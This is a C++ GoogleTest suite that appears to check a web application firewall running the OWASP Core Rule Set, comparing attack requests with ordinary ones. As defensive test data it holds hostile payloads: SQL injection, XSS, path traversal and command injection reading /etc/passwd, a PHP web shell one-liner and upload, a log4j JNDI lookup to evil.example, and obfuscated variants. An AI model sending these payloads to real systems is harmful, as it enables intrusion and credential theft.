// Debian's Core Rule Set with its crs-setup.conf, loaded the way the daemon loads a firewall
// home, at paranoia levels 1 and 4: classic attacks are blocked by their anomaly score,
// ordinary requests pass.
#include <dirent.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <cstring>
#include <memory>
#include <string>
#include <vector>

#include "support/daemon.h"
#include "waf/cc_ddos.h"
#include "waf/http_inspect.h"
#include "waf/rules.h"
#include "waf/secrule.h"
#include "waf/regex.h"
#include "waf/url_lists.h"

namespace {

// The closing slash matters, because CrsHome appends each entry's name to this string as it
// stands.
const char CRS_RULES[] = "/usr/share/modsecurity-crs/rules/";
const char CRS_SETUP[] = "/etc/modsecurity/crs/crs-setup.conf";

// Answers true when the rule directory opens and the setup file has some content; an empty
// crs-setup.conf counts as not installed. CrsHome relies on this answer, since it reads the
// directory without checking again.
bool crs_installed() {
    DIR *d = opendir(CRS_RULES);
    if (!d) return false;
    closedir(d);
    return !qtest::read_file(CRS_SETUP).empty();
}

// A firewall home holding the rule set; level 0 keeps crs-setup.conf as shipped.
struct CrsHome {
    // As a member, it is destroyed after the destructor's body has run, so the copied files are
    // still there while the engine lets go of them.
    qtest::TempDir dir{"quorvex-crs"};
    // What the loader printed while reading this home; the load test searches it for refusals and
    // for the note on response rules.
    std::string out;
    explicit CrsHome(int level) {
        const std::string rules = dir / "rules/";
        DIR *d = opendir(CRS_RULES);
        // Names starting with a dot are passed over, which drops "." and ".." along with hidden
        // entries. The rest are copied one by one, so the installed rule set itself is not
        // touched.
        while (dirent *e = readdir(d))
            if (e->d_name[0] != '.')
                qtest::write_file(rules + e->d_name,
                                  qtest::read_file(std::string(CRS_RULES) + e->d_name));
        closedir(d);
        std::string setup = qtest::read_file(CRS_SETUP);
        // The shipped text stays in front and the action is added at its end, so level 4 yields
        // the unchanged setup plus a last line that sets tx.paranoia_level=4.
        if (level > 0)
            // As an operator sets it: the paranoia-level action of crs-setup.conf, uncommented.
            setup += "SecAction \"id:900000,phase:1,nolog,pass,t:none,setvar:tx.paranoia_level=" +
                     std::to_string(level) + "\"\n";
        qtest::write_file(rules + "crs-setup.conf", setup);
        // The engine's state is global. It is reset before the load so that rules of an earlier
        // home do not stay beside the new ones.
        init_pools();
        nx_set_pid_path((dir / "quorvex.pid").c_str());
        // The capture spans just the load, so the text kept in out holds the loader's messages and
        // no test output.
        testing::internal::CaptureStdout();
        init_rules_from((dir.path + "/").c_str());
        out = testing::internal::GetCapturedStdout();
        // Set after the load, so that the tests run with the drop action whatever the
        // configuration left in gvar.
        gvar.action = NX_ACTION_DROP;
    }
    // Undoes the constructor's global settings. The pid path and the executable directory are
    // cleared because both may refer to the temporary directory that disappears next, and the last
    // init_pools leaves an empty engine for the tests that follow.
    ~CrsHome() {
        nx_set_pid_path(nullptr);
        free_www_files();
        close_cc_ddos();
        nx_set_exe_dir(nullptr);
        init_pools();
    }
};

// Outcome of one request, copied into values that stay valid after the message has been released.
struct verdict {
    int v;
    int32_t rule_id;
    long score;
    std::string msg;
};

// Runs one complete request through process_http with a message of its own, so nothing carries
// over from one call to the next through the message.
verdict inspect(const std::string &req) {
    // The message works in this caller-owned buffer, which therefore has to outlive msg. It does,
    // as both end with this function.
    std::vector<char> buf(HTTP_BUF_MIN_SIZE + 1);
    http_msg msg{};
    http_msg_attach(&msg, buf.data(), buf.size());
    verdict out;
    out.v = process_http(req.data(), req.size(), &msg);
    out.rule_id = msg.rule_id;
    // secrule_last_outcome describes the request judged last, so it is read right after
    // process_http and before another request can replace it.
    out.score = secrule_last_outcome()->anomaly_score;
    // log_msg is null when nothing was logged; a std::string cannot be built from null, hence the
    // empty text. The copy is taken before the two release calls.
    out.msg = msg.log_msg ? msg.log_msg : "";
    secrule_release(&msg);
    http_msg_release(&msg);
    return out;
}

// The extra text must be whole header lines, each with its own CRLF, because the CRLF added after
// it is the blank line that ends the head. With no extra text the request ends in "text/html",
// CRLF, CRLF.
std::string get(const std::string &target, const std::string &extra = "") {
    return "GET " + target +
           " HTTP/1.1\r\nHost: shop.example\r\nUser-Agent: Mozilla/5.0 (X11; Linux x86_64) "
           "AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0 Safari/537.36\r\nAccept: "
           "text/html\r\n" +
           extra + "\r\n";
}

// Content-Length is counted from the body passed in, so a case can change its body without a
// length to keep in step.
std::string post(const std::string &target, const std::string &type, const std::string &body) {
    return "POST " + target +
           " HTTP/1.1\r\nHost: shop.example\r\nUser-Agent: Mozilla/5.0 (X11; Linux x86_64)\r\n"
           "Accept: */*\r\nContent-Type: " +
           type + "\r\nContent-Length: " + std::to_string(body.size()) + "\r\n\r\n" + body;
}

struct request_case {
    const char *what;
    std::string req;
};

// Arguments are percent-encoded as a client sends them: 1%27%20OR%20%271%27%3D%271 reads 1' OR
// '1'='1 once decoded. The cases spread over query, argument names, form and JSON bodies, and
// headers.
std::vector<request_case> attacks() {
    return {
        {"sql injection in a query argument", get("/item?id=1%27%20OR%20%271%27%3D%271")},
        {"union select", get("/item?id=1+UNION+SELECT+username,password+FROM+users--")},
        {"script tag", get("/search?q=%3Cscript%3Ealert(document.cookie)%3C/script%3E")},
        {"path traversal", get("/download?file=../../../../etc/passwd")},
        {"command injection", get("/ping?host=127.0.0.1;cat%20/etc/passwd")},
        {"php code", get("/x?code=%3C%3Fphp%20system(%24_GET%5Bc%5D)%3B%20%3F%3E")},
        {"scanner user agent",
         "GET / HTTP/1.1\r\nHost: a\r\nUser-Agent: sqlmap/1.5.2#stable\r\nAccept: */*\r\n\r\n"},
        {"sql injection in an argument name", get("/item?1%27%20or%20%271%27%3D%271=x")},
        {"sql injection in a form body", post("/login", "application/x-www-form-urlencoded",
                                              "user=admin%27--&pass=x%27%20or%201%3D1--")},
        {"xss in a json value", post("/api/comments", "application/json",
                                     "{\"comment\":{\"text\":\"<img src=x onerror=alert(1)>\"}}")},
        {"xss in a header", get("/", "Referer: http://x/\"><script>alert(1)</script>\r\n")},
        {"log4j lookup", get("/?x=%24%7Bjndi%3Aldap%3A%2F%2Fevil.example%2Fa%7D")},
        {"node.js injection", get("/?q=new%20Function(%27return%20process%27)()")},
        {"restricted header among others", get("/", "Proxy: http://evil.example/\r\nX-A: 1\r\n")},
    };
}

// Requests picked for looking a little like attacks: apostrophes in prose, the words select and
// union in a search, and cookies full of dots, pipes and brackets.
std::vector<request_case> ordinary() {
    return {
        {"plain page", get("/")},
        {"product page with arguments",
         get("/products/shoes?color=blue&size=42&sort=price_asc&page=2")},
        {"analytics cookies",
         get("/blog/post-1",
             "Cookie: _ga=GA1.2.1234567890.1700000000; _gid=GA1.2.987654321.1700000000; "
             "__utma=123456789.1234567890.1700000000.1700000000.1700000000.1; "
             "__utmz=123456789.1700000000.1.1.utmcsr=google|utmccn=(organic)|utmcmd=organic|"
             "utmctr=(not%20provided); _fbp=fb.1.1700000000000.1234567890\r\n")},
        {"prose with apostrophes", post("/comments", "application/x-www-form-urlencoded",
                                        "name=O%27Brien&comment=I+don%27t+think+it%27s+fair%2C+but+"
                                        "that%27s+life.+We%27ll+see.")},
        {"json api call",
         post("/api/v1/orders", "application/json",
              "{\"customer\":{\"id\":42,\"name\":\"Ann Lee\"},\"items\":[{\"sku\":\"A-1\","
              "\"qty\":2},{\"sku\":\"B-7\",\"qty\":1}],\"note\":\"Leave at the door\"}")},
        {"search words", get("/search?q=how+to+select+a+good+table+for+the+union+hall")},
        {"form login", post("/login", "application/x-www-form-urlencoded",
                            "user=ann&password=s3cret%21&remember=1")},
        {"static file", get("/assets/app.min.js?v=3.2.1")},
    };
}

class CrsLevel : public ::testing::TestWithParam<int> {
  protected:
    // Shared by the tests of the suite, because loading the whole rule set is slow compared with
    // judging a request. SetUp replaces it when the level changes.
    static inline CrsHome *home = nullptr;
    // Level of the loaded home; -1 equals none of the parameters, so the first test always loads.
    static inline int level = -1;
    void SetUp() override {
        if (!crs_installed()) GTEST_SKIP() << "modsecurity-crs is not installed";
        if (level != GetParam()) {
            // The old home has to go first: its destructor resets the global engine, and run after
            // the new load it would wipe the rules just read.
            delete home;
            home = new CrsHome(GetParam());
            level = GetParam();
        }
    }
    // The home is a plain pointer, so it is deleted here once the suite has finished. Resetting
    // level to -1 makes a repeated run load again instead of using a null home.
    static void TearDownTestSuite() {
        delete home;
        home = nullptr;
        level = -1;
    }
};

TEST_P(CrsLevel, LoadsEveryRequestRuleAndSaysResponseRulesAreSkipped) {
    // A lower bound rather than an exact count, so a rule set with a few more or fewer rules still
    // passes.
    EXPECT_GT(secrule_rule_count(), 300u);
    EXPECT_NE(home->out.find("response-side rules (phases 3 to 5) are read and not run"),
              std::string::npos)
        << home->out;
    EXPECT_EQ(home->out.find("refused"), std::string::npos) << home->out;
}

TEST_P(CrsLevel, ClassicAttacksAreBlockedByTheirScore) {
    for (const request_case &c : attacks()) {
        const verdict v = inspect(c.req);
        EXPECT_EQ(v.v, HTTP_DROP) << c.what << " score " << v.score << " id " << v.rule_id;
        // The id check tells a block by a rule from a drop with a lower id, such as one for a
        // malformed request.
        EXPECT_GE(v.rule_id, HTTP_ID_ATTACK_MIN) << c.what;
    }
}

TEST_P(CrsLevel, OrdinaryRequestsPass) {
    for (const request_case &c : ordinary()) {
        const verdict v = inspect(c.req);
        printf("level %d %s: score %ld %s\n", GetParam(), c.what, v.score, v.msg.c_str());
        // At level 4 the scores are printed for reading and nothing is asserted; the strict
        // promise of no drop and a score of 0 holds for level 1.
        if (GetParam() <= 1) {
            EXPECT_NE(v.v, HTTP_DROP) << c.what << ": " << v.rule_id << " " << v.msg;
            EXPECT_EQ(v.score, 0) << c.what;
        }
    }
}

TEST_P(CrsLevel, ScoreBlockNamesTheDecidingRuleAndItsContributors) {
    const verdict v = inspect(get("/item?id=1%27%20OR%20%271%27%3D%271"));
    ASSERT_EQ(v.v, HTTP_DROP);
    // Rule 949110 compares the sum with the threshold and denies, so its id is reported, while the
    // rules that added to the sum appear in the message.
    EXPECT_EQ(v.rule_id, 949110);
    EXPECT_NE(v.msg.find("Inbound Anomaly Score Exceeded (Total Score: "), std::string::npos)
        << v.msg;
    EXPECT_NE(v.msg.find("(rules: "), std::string::npos) << v.msg;
    // The leading space ties the number to the start of an id in the list, so it cannot match the
    // tail of a longer number.
    EXPECT_NE(v.msg.find(" 942100"), std::string::npos) << v.msg;
    EXPECT_EQ(v.msg.find(" 949060"), std::string::npos) << v.msg; // sums the levels, adds nothing
}

// The shortcuts (required literals searched once per value, pre-checks of the expressions)
// never change a score: every request scores the same with them off.
TEST_P(CrsLevel, ScoresAreTheSameWithoutThePrechecks) {
    std::vector<request_case> all = attacks();
    for (const request_case &c : ordinary())
        all.push_back(c);
    // Layers of encoding: %2553ELECT becomes %53ELECT after one decoding and SELECT after two, and
    // z decodes to &#60;script&gt;, which still needs entity decoding.
    all.push_back(
        {"encoded", get("/a?x=%2553ELECT%2520*&y=%u0027or%u00201=1&z=%26%2360%3Bscript%26gt%3B")});
    // Decoded once, cmd reads c^a"t /e't'c/pas\sw^d; without the carets, quotes and backslash it
    // is cat /etc/passwd.
    all.push_back(
        {"obfuscated", get("/?cmd=c%5Ea%22t%20/e%27t%27c/pas%5Csw%5Ed&j=%5Cx3cscript%5Cx3e")});
    all.push_back({"comments", get("/?q=1/**/UNION/**/SELECT/**/1,2")});
    // One value among many plain ones, in every collection: the test of a whole collection
    // at once must still find it.
    const std::string plain = "a=lorem+ipsum&b=dolor+sit&c=amet&d=42";
    // The field e decodes to ../../etc/passwd and sits between harmless fields.
    all.push_back({"attack among plain fields", post("/f", "application/x-www-form-urlencoded",
                                                     plain + "&e=..%2F..%2Fetc%2Fpasswd&f=x")});
    all.push_back({"phrase in a cookie",
                   get("/", "Cookie: theme=dark; lang=en; f=/etc/shadow; sid=abc123\r\n")});
    all.push_back(
        {"attack in a header name", get("/", "X-Up<script>alert(1)</script>: 1\r\nX-A: b\r\n")});
    all.push_back({"attack in an argument name among plain ones",
                   get("/?a=1&b=2&union%20select%20password%20from%20users=3")});
    all.push_back({"multipart part with its own type",
                   post("/up", "multipart/form-data; boundary=XyZ",
                        "--XyZ\r\nContent-Disposition: form-data; name=\"t\"\r\n\r\nhello\r\n"
                        "--XyZ\r\nContent-Disposition: form-data; name=\"f\"; "
                        "filename=\"a.php\"\r\nContent-Type: text/x-php\r\n\r\n<?php "
                        "system($_GET['c']); ?>\r\n--XyZ--\r\n")});
    all.push_back({"json deep value", post("/api", "application/json",
                                           "{\"a\":[1,2,{\"b\":\"x\",\"c\":\"; cat "
                                           "/etc/passwd\"}],\"d\":\"plain text\"}")});
    all.push_back({"plain fields only", post("/f", "application/x-www-form-urlencoded", plain)});
    all.push_back({"entity-encoded script",
                   post("/f", "application/x-www-form-urlencoded",
                        plain + "&g=%26lt%3Bscript%26gt%3Balert(1)%26lt%3B%2Fscript%26gt%3B")});
    // Ampersands that start no entity leave htmlEntityDecode's input as it is; "&#", and the
    // names it knows in any letter case, do not.
    all.push_back({"ampersands without entities",
                   post("/f", "application/x-www-form-urlencoded",
                        "a=fish%26chips&b=R%26D+%26+more&c=%26copy%3B+%26&d=%26")});
    all.push_back({"entities in other letter cases",
                   post("/f", "application/x-www-form-urlencoded",
                        plain + "&g=%26Lt%3Bscript%26GT%3Balert(1)%26LT%3B/script%26gT%3B" +
                            "&h=%26%2360%3Bimg+src%3Dx+onerror%3Dalert(1)%26%23x3e%3B" +
                            "&i=%26QUOT%3B+onmouseover%3D%26Quot%3Balert(1)%26NBSP%3B")});
    // Values that later steps of a multiMatch chain change, and bytes outside the ranges.
    all.push_back({"changed by a later step",
                   get("/?a=1%2527%2520OR%2520%25271%2527%253D%25271&b=..%255c..%255cwin.ini"
                       "&c=ZXZhbCgiYWxlcnQoMSkiKQ%3D%3D&d=tab%09del%7Fhigh%C3%A9nul%01")});
    for (const request_case &c : all) {
        const verdict with = inspect(c.req);
        // The switch is global. It is turned back on before the comparisons, so the next request
        // again starts with the pre-checks active.
        nx_regex_set_prechecks(0);
        const verdict without = inspect(c.req);
        nx_regex_set_prechecks(1);
        EXPECT_EQ(with.score, without.score) << c.what;
        EXPECT_EQ(with.rule_id, without.rule_id) << c.what;
        EXPECT_EQ(with.msg, without.msg) << c.what;
    }
}

INSTANTIATE_TEST_SUITE_P(Levels, CrsLevel, ::testing::Values(1, 4));

} // namespace
